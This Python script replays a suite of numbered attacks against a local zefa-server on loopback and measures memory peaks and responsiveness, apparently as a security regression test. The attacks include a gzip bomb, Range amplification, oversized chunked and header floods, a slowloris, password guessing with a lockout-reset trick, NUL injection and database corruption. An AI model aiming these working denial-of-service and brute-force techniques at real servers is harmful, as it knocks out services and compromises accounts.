#!/usr/bin/env python3
"""Replays the attacks of issue 13 against zefa-server on loopback and prints, per attack, the
server's peak memory (VmHWM), whether an ordinary read still answered within 1 s meanwhile, and
what the server did.

    attack.py --server BUILD/zefa-server [--only NAME ...] [--memory-cap-mb 4096]

Every attack starts a fresh server process (so VmHWM is that attack's own peak) on a copy of one
demo data folder. All traffic goes to 127.0.0.1 (sources 127.0.0.x); every loop is bounded.
Python 3 standard library only.
"""
import argparse
import gzip
import os
import shutil
import signal
import socket
import ssl
import subprocess
import sys
import tempfile
import threading
import time
import zlib

PASSWORD = "ataque-admin-1"
MASTER = "ataque-maestra-1"
EMAIL = "admin@zefa.example"
LISTEN_RE = "listening on https://127.0.0.1:"


# ---------------------------------------------------------------------------------------------
# Plain HTTPS helpers (one request per connection unless said otherwise)

class Target:
    def __init__(self, port, ca):
        self.port = port
        self.context = ssl.create_default_context(cafile=ca)
        self.context.check_hostname = False  # the certificate names 127.0.0.1; verified by the CA

    def connect(self, timeout=10.0, source="127.0.0.1"):
        raw = socket.create_connection(("127.0.0.1", self.port), timeout=timeout, source_address=(source, 0))
        try:
            return self.context.wrap_socket(raw, server_hostname="127.0.0.1")
        except Exception:
            raw.close()
            raise


def read_response(sock, limit=1 << 20):
    """Reads the status line, headers and up to `limit` body bytes; returns (status, headers, body)."""
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed before the answer")
        data += chunk
        if len(data) > 1 << 20:
            raise ConnectionError("head too long")
    head, body = data.split(b"\r\n\r\n", 1)
    lines = head.decode("latin-1").split("\r\n")
    status = int(lines[0].split(" ")[1])
    headers = {}
    for line in lines[1:]:
        name, _, value = line.partition(":")
        headers[name.strip().lower()] = value.strip()
    length = int(headers.get("content-length", "0") or 0)
    want = min(length, limit)
    while len(body) < want:
        chunk = sock.recv(65536)
        if not chunk:
            break
        body += chunk
    return status, headers, body


def request(target, method, path, body=b"", headers=None, timeout=10.0, source="127.0.0.1"):
    headers = dict(headers or {})
    if body and "Content-Type" not in headers:
        headers["Content-Type"] = "application/json"
    text = f"{method} {path} HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n"
    text += f"Content-Length: {len(body)}\r\n"
    for name, value in headers.items():
        text += f"{name}: {value}\r\n"
    with target.connect(timeout, source) as sock:
        sock.sendall(text.encode() + b"\r\n" + body)
        return read_response(sock)


def json_body(data):
    import json
    try:
        return json.loads(data.decode("utf-8"))
    except Exception:
        return {}


def login(target, email=EMAIL, password=PASSWORD, source="127.0.0.1"):
    import json
    status, _, body = request(target, "POST", "/api/admin_login.php",
                              json.dumps({"email": email, "password": password}).encode(), source=source)
    return status, json_body(body).get("token")


def post_json(target, path, payload, token=None, extra=None, source="127.0.0.1"):
    import json
    headers = dict(extra or {})
    if token:
        headers["Authorization"] = "Bearer " + token
    status, _, body = request(target, "POST", path, json.dumps(payload).encode(), headers, source=source)
    return status, json_body(body)


# ---------------------------------------------------------------------------------------------
# The server under attack

class Server:
    def __init__(self, binary, data, memory_cap_mb):
        self.binary = binary
        self.data = data
        self.memory_cap_mb = memory_cap_mb
        self.process = None
        self.port = None
        self.log = None

    def start(self, expect_start=True):
        self.log = open(os.path.join(self.data, "server.err"), "w")
        cap = self.memory_cap_mb * 1024 * 1024

        def limit_memory():
            import resource
            resource.setrlimit(resource.RLIMIT_AS, (cap, cap))

        self.process = subprocess.Popen([self.binary, "serve", "--data", self.data, "--listen", "127.0.0.1:0"],
                                        stdout=subprocess.PIPE, stderr=self.log, stdin=subprocess.DEVNULL,
                                        preexec_fn=limit_memory, text=True)
        deadline = time.time() + 30
        line = ""
        while time.time() < deadline:
            line = self.process.stdout.readline()
            if line.startswith(LISTEN_RE):
                self.port = int(line.strip().rsplit(":", 1)[1])
                return True
            if self.process.poll() is not None or not line:
                break
        if expect_start:
            raise RuntimeError("server did not start: " + line + self.error_text())
        return False

    def error_text(self):
        self.log.flush()
        with open(os.path.join(self.data, "server.err")) as f:
            lines = [l for l in f.read().splitlines() if not l.startswith("20")]  # not access-log lines
        return "\n".join(lines[-3:])

    def peak_mb(self):
        try:
            with open(f"/proc/{self.process.pid}/status") as f:
                for line in f:
                    if line.startswith("VmHWM:"):
                        return int(line.split()[1]) / 1024.0
        except OSError:
            pass
        return None

    def alive(self):
        return self.process is not None and self.process.poll() is None

    def stop(self, timeout=10.0):
        """SIGTERM; returns the seconds it took to exit (None if it had to be killed)."""
        if not self.alive():
            return 0.0
        started = time.time()
        self.process.send_signal(signal.SIGTERM)
        try:
            self.process.wait(timeout)
            return time.time() - started
        except subprocess.TimeoutExpired:
            self.process.kill()
            self.process.wait()
            return None
        finally:
            self.log.close()


class Prober(threading.Thread):
    """An ordinary reader: GET the exhibition list on a new connection every 200 ms, 1 s limit."""

    def __init__(self, target, server):
        super().__init__(daemon=True)
        self.target = target
        self.server = server
        self.peak = None  # VmHWM seen while the attack ran, should the process die before the end
        self.stop_flag = threading.Event()
        self.paused = threading.Event()  # set while the attack itself stops or restarts the server
        self.latencies = []
        self.failures = 0

    def run(self):
        while not self.stop_flag.is_set():
            peak = self.server.peak_mb()
            if peak is not None:
                self.peak = max(self.peak or 0.0, peak)
            started = time.time()
            if self.paused.is_set():
                self.stop_flag.wait(0.2)
                continue
            try:
                status, _, _ = request(self.target, "GET", "/api/eventos_list.php", timeout=1.0)
                if status != 200:
                    raise ConnectionError(status)
                self.latencies.append(time.time() - started)
            except Exception:
                self.failures += 1
            self.stop_flag.wait(max(0.0, 0.2 - (time.time() - started)))

    def verdict(self):
        self.stop_flag.set()
        self.join(5)
        total = len(self.latencies) + self.failures
        worst = max(self.latencies) if self.latencies else float("nan")
        if total == 0:
            return "n/a (not serving)"
        if self.failures == 0 and worst <= 1.0:
            return f"yes (max {worst:.2f}s)"
        return f"NO ({self.failures}/{total} missed)"


# ---------------------------------------------------------------------------------------------
# The attacks. Each returns a short text of what the server did.

def in_parallel(count, work):
    results = [None] * count

    def run(i):
        try:
            results[i] = work(i)
        except Exception as error:  # a refused or dropped connection is an outcome too
            results[i] = f"{type(error).__name__}"

    threads = [threading.Thread(target=run, args=(i,), daemon=True) for i in range(count)]
    for t in threads:
        t.start()
    for t in threads:
        t.join(120)
    return results


def summary(results):
    counts = {}
    for r in results:
        counts[str(r)] = counts.get(str(r), 0) + 1
    return ", ".join(f"{k}×{v}" for k, v in sorted(counts.items()))


def photo_path(target):
    _, _, body = request(target, "GET", "/api/orquidea_fotos_list.php")
    return "/" + json_body(body)["items"][0]["file_path"]


def attack_range(ctx):
    path = photo_path(ctx.target)
    ranges = "bytes=" + ",".join(["0-"] * 2600)

    def one(_):
        with ctx.target.connect(60) as sock:
            sock.sendall(f"GET {path} HTTP/1.1\r\nHost: 127.0.0.1\r\nRange: {ranges}\r\nConnection: close\r\n\r\n"
                         .encode())
            status, headers, _ = read_response(sock, limit=1 << 20)
            return f"{status} {int(headers.get('content-length', 0)) // 1024} KB"

    return summary(in_parallel(10, one))


def gzip_bomb():
    compressor = zlib.compressobj(9, zlib.DEFLATED, 31)
    zeros = b"\0" * (1 << 20)
    parts = [compressor.compress(zeros) for _ in range(1024)]  # 1 GiB inflated
    parts.append(compressor.flush())
    return b"".join(parts)


def attack_gzip(ctx):
    bomb = gzip_bomb()

    def one(_):
        status, _, _ = request(ctx.target, "POST", "/api/admin_login.php", bomb,
                               {"Content-Encoding": "gzip", "Content-Type": "application/json"}, timeout=120)
        return status

    return f"{len(bomb) // 1024} KB → 1 GiB: " + summary(in_parallel(2, one))


def attack_chunked(ctx):
    chunk = b"a" * (1 << 20)
    sent = 0
    with ctx.target.connect(60) as sock:
        sock.sendall(b"POST /api/admin_login.php HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                     b"Transfer-Encoding: chunked\r\n\r\n")
        try:
            for _ in range(512):  # 512 MiB at most
                sock.sendall(b"100000\r\n" + chunk + b"\r\n")
                sent += 1
            sock.sendall(b"0\r\n\r\n")
        except OSError:
            pass
        try:
            status, _, _ = read_response(sock)
        except Exception as error:
            status = type(error).__name__
    return f"{status} after {sent} MiB sent"


def attack_headers(ctx):
    line = b"X-Pad: " + b"a" * 10000 + b"\r\n"
    sent = 0
    with ctx.target.connect(60) as sock:
        sock.sendall(b"GET /api/eventos_list.php HTTP/1.1\r\nHost: 127.0.0.1\r\n")
        try:
            for _ in range(20000):  # 200 MB of header lines at most
                sock.sendall(line * 10)
                sent += 10
                if sent >= 20000:
                    break
            sock.sendall(b"\r\n")
        except OSError:
            pass
        try:
            status, _, _ = read_response(sock)
        except Exception as error:
            status = type(error).__name__
    return f"{status} after {sent} header lines"


def attack_slowloris(ctx):
    """600 connections from 40 loopback addresses, each sending one header line every 3 s for 30 s."""
    holders = []
    lock = threading.Lock()
    stop = threading.Event()
    opened = [0]

    def hold(i):
        source = f"127.0.0.{2 + i % 40}"
        try:
            sock = ctx.target.connect(10, source)
        except Exception:
            return
        with lock:
            opened[0] += 1
        try:
            sock.sendall(b"GET /api/eventos_list.php HTTP/1.1\r\nHost: 127.0.0.1\r\n")
            for n in range(10):
                if stop.wait(3):
                    break
                sock.sendall(f"X-Slow-{n}: 1\r\n".encode())
        except OSError:
            pass
        finally:
            sock.close()

    for i in range(600):
        t = threading.Thread(target=hold, args=(i,), daemon=True)
        t.start()
        holders.append(t)
    time.sleep(20)
    ctx.prober.paused.set()
    stop_seconds = ctx.server.stop(timeout=30)
    stop.set()
    for t in holders:
        t.join(15)
    took = "killed after 30 s" if stop_seconds is None else f"{stop_seconds:.1f}s"
    return f"{opened[0]} slow connections opened; SIGTERM meanwhile: stopped in {took}"


def attack_login_flood(ctx):
    def one(i):
        status, _ = login(ctx.target, EMAIL, f"wrong-{i}")
        return status

    return summary(in_parallel(48, one))


def attack_account_rotation(ctx):
    """An attacker with an account of its own guesses another's password, logging in to its own
    account between guesses (which used to clear the address's failures)."""
    statuses = []
    for i in range(20):
        status, _ = login(ctx.target, EMAIL, f"guess-{i}")
        statuses.append(status)
        if i % 4 == 3:
            login(ctx.target, "propia@zefa.example", "propia-clave-1")
    return f"20 guesses: {summary(statuses)}"


def attack_master_unlock(ctx):
    """A stolen administrator token alone tries to create an account."""
    _, token = login(ctx.target, "propia@zefa.example", "propia-clave-1")
    status, _ = post_json(ctx.target, "/api/admin_users_create.php",
                          {"nombre": "Intrusa", "email": "intrusa@zefa.example", "password": "intrusa-clave-1"}, token)
    return f"create account without master check: {status}"


def attack_control_chars(ctx):
    _, token = login(ctx.target)
    status, _ = post_json(ctx.target, "/api/eventos_create.php",
                          {"nombre": "Exposici\u00f3n\u0000oculta", "fecha": "2030-01-01"}, token)
    status2, _ = post_json(ctx.target, "/api/admin_login.php", {"email": "a\u0000@b.c", "password": "x"})
    return f"NUL in nombre: {status}; NUL in email: {status2}"


def attack_repeat_write(ctx):
    _, token = login(ctx.target)
    key = {"Idempotency-Key": "ataque-" + str(time.time())}
    name = "Repetida " + str(time.time())
    first = post_json(ctx.target, "/api/eventos_create.php", {"nombre": name, "fecha": "2030-01-01"}, token, key)[0]
    second = post_json(ctx.target, "/api/eventos_create.php", {"nombre": name, "fecha": "2030-01-01"}, token, key)[0]
    both = in_parallel(2, lambda i: post_json(ctx.target, "/api/eventos_create.php",
                                              {"nombre": name + " b", "fecha": "2030-01-01"}, token,
                                              {"Idempotency-Key": key["Idempotency-Key"] + "-b"})[0])
    _, _, body = request(ctx.target, "GET", "/api/eventos_list.php")
    items = json_body(body).get("items", [])
    stored = sum(1 for e in items if e["nombre"] == name)
    stored_b = sum(1 for e in items if e["nombre"] == name + " b")
    return f"repeat: {first},{second} → stored {stored}×; concurrent pair {both} → stored {stored_b}×"


def attack_full_disk(ctx):
    """Uploads 1 MiB + 100 bytes into an upload folder on a 1 MiB tmpfs (root only): the last
    bytes only fail when the file is flushed and closed."""
    if os.geteuid() != 0:
        return "skipped (needs root for a tmpfs)"
    uploads = os.path.join(ctx.server.data, "uploads")
    saved = uploads + ".saved"
    ctx.prober.paused.set()
    ctx.server.stop()
    os.rename(uploads, saved)
    os.mkdir(uploads)
    mounted = subprocess.run(["mount", "-t", "tmpfs", "-o", "size=1m", "tmpfs", uploads]).returncode == 0
    try:
        if not mounted:
            return "skipped (tmpfs mount failed)"
        ctx.server.start()
        ctx.target = Target(ctx.server.port, ctx.ca)
        ctx.prober.target = ctx.target
        ctx.prober.paused.clear()
        _, token = login(ctx.target)
        evento = post_json(ctx.target, "/api/eventos_create.php", {"nombre": "Disco", "fecha": "2030-01-01"}, token)[1]
        orq = post_json(ctx.target, "/api/orquideas_create_full.php",
                        {"evento_id": evento["id"], "orquidea": {"genero": "Cattleya"}, "premios": []}, token)[1]
        photo = b"\xff\xd8\xff\xe0" + os.urandom(1024 * 1024 + 96)
        boundary = "ataque-limite"
        body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"orquidea_id\"\r\n\r\n{orq['orquidea_id']}\r\n"
                f"--{boundary}\r\nContent-Disposition: form-data; name=\"foto\"; filename=\"a.jpg\"\r\n"
                f"Content-Type: image/jpeg\r\n\r\n").encode() + photo + f"\r\n--{boundary}--\r\n".encode()
        status, _, answer = request(ctx.target, "POST", "/api/orquidea_upload_foto.php", body,
                                    {"Authorization": "Bearer " + token,
                                     "Content-Type": "multipart/form-data; boundary=" + boundary}, timeout=60)
        files = os.listdir(uploads)
        sizes = [os.path.getsize(os.path.join(uploads, f)) for f in files]
        ctx.prober.paused.set()
        ctx.server.stop()
        return f"upload answered {status}; files left: {len(files)} ({sum(sizes)} of {len(photo)} bytes)"
    finally:
        if mounted:
            subprocess.run(["umount", uploads])
        os.rmdir(uploads)
        os.rename(saved, uploads)


def attack_broken_database(ctx):
    ctx.prober.paused.set()
    ctx.server.stop()
    db = os.path.join(ctx.server.data, "zefa.db")
    for suffix in ("-wal", "-shm"):
        if os.path.exists(db + suffix):
            os.remove(db + suffix)
    with open(db, "r+b") as f:
        f.seek(0)
        f.write(b"not a database at all" * 10)
    started = ctx.server.start(expect_start=False)
    if not started:
        return "refused to start: " + ctx.server.error_text().strip().replace("\n", " ")[:110]
    ctx.target = Target(ctx.server.port, ctx.ca)
    ctx.prober.target = ctx.target
    ctx.prober.paused.clear()
    try:
        status, _, _ = request(ctx.target, "GET", "/api/eventos_list.php", timeout=15)
    except Exception as error:
        status = type(error).__name__
    return f"started on a corrupt database; first read answered {status}"


def attack_file_modes(ctx):
    """The data folder was created world-readable before init (umask 000)."""
    mode = lambda p: oct(os.stat(p).st_mode & 0o777) if os.path.exists(p) else "-"
    _, token = login(ctx.target)
    post_json(ctx.target, "/api/eventos_create.php", {"nombre": "Modos", "fecha": "2030-01-01"}, token)
    db = os.path.join(ctx.server.data, "zefa.db")
    return f"zefa.db {mode(db)}, -wal {mode(db + '-wal')}, -shm {mode(db + '-shm')}, " \
           f"key {mode(os.path.join(ctx.server.data, 'server-key.pem'))}"


ATTACKS = [
    ("1 range 2600×10", attack_range),
    ("2 gzip bomb", attack_gzip),
    ("3 chunked 512 MiB", attack_chunked),
    ("4 200 MB of headers", attack_headers),
    ("5 slowloris 600 + SIGTERM", attack_slowloris),
    ("6a 48 parallel wrong logins", attack_login_flood),
    ("6b guesses with own-login resets", attack_account_rotation),
    ("7 upload on a full disk", attack_full_disk),
    ("8 corrupt database", attack_broken_database),
    ("9 data file modes", attack_file_modes),
    ("10 token without master check", attack_master_unlock),
    ("11 NUL in single-line fields", attack_control_chars),
    ("12 repeated write with a key", attack_repeat_write),
]


class Context:
    pass


def prepare_data(binary, base):
    data = os.path.join(base, "data")
    os.makedirs(data)
    os.chmod(data, 0o777)
    env = dict(os.environ, ZEFA_ADMIN_PASSWORD=PASSWORD, ZEFA_MASTER_PASSWORD=MASTER)
    old_umask = os.umask(0)
    try:
        subprocess.run([binary, "init", "--data", data, "--admin-email", EMAIL, "--demo"], env=env, check=True,
                       stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL)
    finally:
        os.umask(old_umask)
    # A second account, the attacker's own (added directly: the master check differs by version).
    server = Server(binary, data, 4096)
    server.start()
    target = Target(server.port, os.path.join(data, "ca.pem"))
    _, token = login(target)
    post_json(target, "/api/admin_master_check.php", {"password": MASTER}, token)
    status, _ = post_json(target, "/api/admin_users_create.php",
                          {"nombre": "Propia", "email": "propia@zefa.example", "password": "propia-clave-1"}, token)
    server.stop()
    if status != 200:
        raise RuntimeError(f"could not create the second account ({status})")
    return data


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--server", required=True)
    parser.add_argument("--label", default="")
    parser.add_argument("--only", nargs="*", default=None, help="attack numbers, e.g. 1 6a")
    parser.add_argument("--memory-cap-mb", type=int, default=4096,
                        help="address-space cap of the server process, to spare a shared machine")
    args = parser.parse_args()
    base = tempfile.mkdtemp(prefix="zefa-attacks-")
    try:
        pristine = prepare_data(os.path.abspath(args.server), base)
        print(f"zefa-server attacks {args.label} ({args.server}); memory cap {args.memory_cap_mb} MB")
        print(f"{'attack':34} {'peak MB':>8}  {'read ≤1s meanwhile':22} outcome")
        for name, attack in ATTACKS:
            if args.only and name.split(" ")[0] not in args.only:
                continue
            data = os.path.join(base, "run")
            shutil.rmtree(data, ignore_errors=True)
            shutil.copytree(pristine, data, symlinks=True)
            if name.startswith("9 "):
                os.chmod(data, 0o777)
            ctx = Context()
            ctx.server = Server(os.path.abspath(args.server), data, args.memory_cap_mb)
            ctx.server.start()
            ctx.ca = os.path.join(data, "ca.pem")
            ctx.target = Target(ctx.server.port, ctx.ca)
            ctx.prober = Prober(ctx.target, ctx.server)
            ctx.prober.start()
            try:
                outcome = attack(ctx)
            except Exception as error:
                outcome = f"attack error: {type(error).__name__}: {error}"
            time.sleep(0.5)
            reads = ctx.prober.verdict()
            final = ctx.server.peak_mb()
            peak = max(p for p in (final, ctx.prober.peak, 0.0) if p is not None) or None
            if not ctx.server.alive() and ctx.server.process.returncode not in (0, None, -15):
                outcome += f" [server died: exit {ctx.server.process.returncode}]"
            ctx.server.stop()
            peak_text = f"{peak:8.1f}" if peak is not None else "       -"
            print(f"{name:34} {peak_text}  {reads:22} {outcome}", flush=True)
    finally:
        shutil.rmtree(base, ignore_errors=True)


if __name__ == "__main__":
    main()
